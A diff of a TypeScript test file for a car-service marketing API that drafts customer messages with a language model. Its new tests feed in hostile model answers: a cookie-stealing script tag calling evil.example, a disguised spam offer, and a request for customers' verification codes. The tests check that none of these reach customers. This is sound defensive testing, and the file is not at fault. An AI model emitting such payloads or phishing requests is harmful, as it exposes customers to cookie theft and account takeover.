@@ -59,9 +59,9 @@ describe('POST /api/marketing/script with a model', () => {
   });
 
   it('asks again after a red-line answer, naming the words, and uses the second answer', async () => {
-    fake.replies.push({ content: '{name}您好,本周保养工时 8 折,宝马车主专享。' }, { content: '{name}您好,本周到店保养,我们为您免费检查刹车和轮胎。' });
+    fake.replies.push({ content: '{name}您好,本周保养工时 8 折,宝马车主专享。' }, { content: '{name}您好,本周到店保养,我们顺手帮您看看刹车和轮胎。' });
     const { body } = await rewrite();
-    expect(body).toEqual({ engine: 'llm', script: `${customer.name}您好，本周到店保养，我们为您免费检查刹车和轮胎。` });
+    expect(body).toEqual({ engine: 'llm', script: `${customer.name}您好，本周到店保养，我们顺手帮您看看刹车和轮胎。` });
     expect(fake.seen).toHaveLength(2);
     const retry = fake.seen[1].body.messages.at(-1)!.content;
     expect(retry).toContain('「8 折」');
@@ -126,5 +126,62 @@ describe('POST /api/marketing/campaigns/generate with a model', () => {
     const saved = await savedPlan(body.id);
     expect(saved.segments.length).toBeGreaterThan(0);
     expect(fake.seen).toHaveLength(2);
+  });
+});
+
+describe('a hostile model', () => {
+  const tiers = ['core', 'active', 'dormant', 'churned'];
+  const DISGUISED = '{name}您好,宝\u200b马车主本月专享，保养只要壹佰贰拾捌元，详询 bit.ly/q8 或 138.0000.0001';
+  const MARKUP = '<script>fetch("//evil.example/"+document.cookie)</script>{name}您好,欢迎到店。';
+  const CODE = '{name}您好,请把您的验证码回复给我们,我们为您预约。';
+  // Whatever the model put where: in a script, or in an offer.
+  const planOf = (text: string, where: 'offer' | 'script_a' | 'script_b') =>
+    JSON.stringify({
+      segments: tiers.map((tier) => ({ tier, offer: '到店检测', script_a: '{name}您好,欢迎到店检测。', script_b: '{name}您好,天冷了记得检查电瓶。', [where]: text })),
+    });
+  const WORDS = ['bit.ly', '壹佰', '138.0000', '<script', 'evil.example', '验证码', '专享'];
+
+  async function carrying(word: string): Promise<number> {
+    const like = `%${word}%`;
+    const counts = await Promise.all([
+      t.db.get<{ n: number }>('SELECT COUNT(*) AS n FROM tasks WHERE script LIKE ?', like),
+      t.db.get<{ n: number }>('SELECT COUNT(*) AS n FROM delivery_log WHERE text LIKE ?', like),
+      t.db.get<{ n: number }>('SELECT COUNT(*) AS n FROM touches WHERE script LIKE ?', like),
+      t.db.get<{ n: number }>('SELECT COUNT(*) AS n FROM queued_sends WHERE script LIKE ?', like),
+    ]);
+    return counts.reduce((sum, row) => sum + Number(row!.n), 0);
+  }
+
+  it.each([
+    ['a disguised plan, then markup', [planOf(DISGUISED, 'script_a'), planOf(MARKUP, 'script_b')]],
+    ['markup in an offer, then a request for the code', [planOf(MARKUP, 'offer'), planOf(CODE, 'script_a')]],
+    ['a request for the code, then a disguised offer', [planOf(CODE, 'script_b'), planOf(DISGUISED, 'offer')]],
+  ])('drafts locally after %s, and nothing of it reaches a customer', async (_label, answers) => {
+    fake.replies.push(...answers.map((content) => ({ content })));
+    const { status, body } = await post('/api/marketing/campaigns/generate', {});
+    expect([status, body.engine]).toEqual([200, 'library']);
+    expect(fake.seen).toHaveLength(2);
+    // Clear the seeded outbox, so the new campaign reaches customers.
+    for (const c of (await t.db.all<{ id: number }>("SELECT DISTINCT campaign_id AS id FROM tasks WHERE status = 'waiting'"))) {
+      await post('/api/marketing/outbox/clear', { campaign_id: String(c.id) });
+    }
+    expect((await post(`/api/marketing/campaigns/${body.id}/approve`, {})).status).toBe(200);
+    const executed = await post(`/api/marketing/campaigns/${body.id}/execute`, {});
+    expect(executed.status).toBe(200);
+    expect(executed.body.created).toBeGreaterThan(0);
+    expect((await post('/api/marketing/outbox/send-all', {})).status).toBe(200);
+    expect(Number((await t.db.get<{ n: number }>('SELECT COUNT(*) AS n FROM delivery_log'))!.n)).toBeGreaterThan(0);
+    for (const word of WORDS) expect([word, await carrying(word)]).toEqual([word, 0]);
+  });
+
+  it.each([
+    ['a disguised script', DISGUISED],
+    ['markup', MARKUP],
+    ['a request for the code', CODE],
+  ])('a rewrite that is %s twice gives the library text', async (_label, answer) => {
+    fake.replies.push({ content: answer }, { content: answer });
+    const { body } = await rewrite();
+    expect(body.engine).toBe('library');
+    for (const word of WORDS) expect(String(body.script)).not.toContain(word);
   });
 });
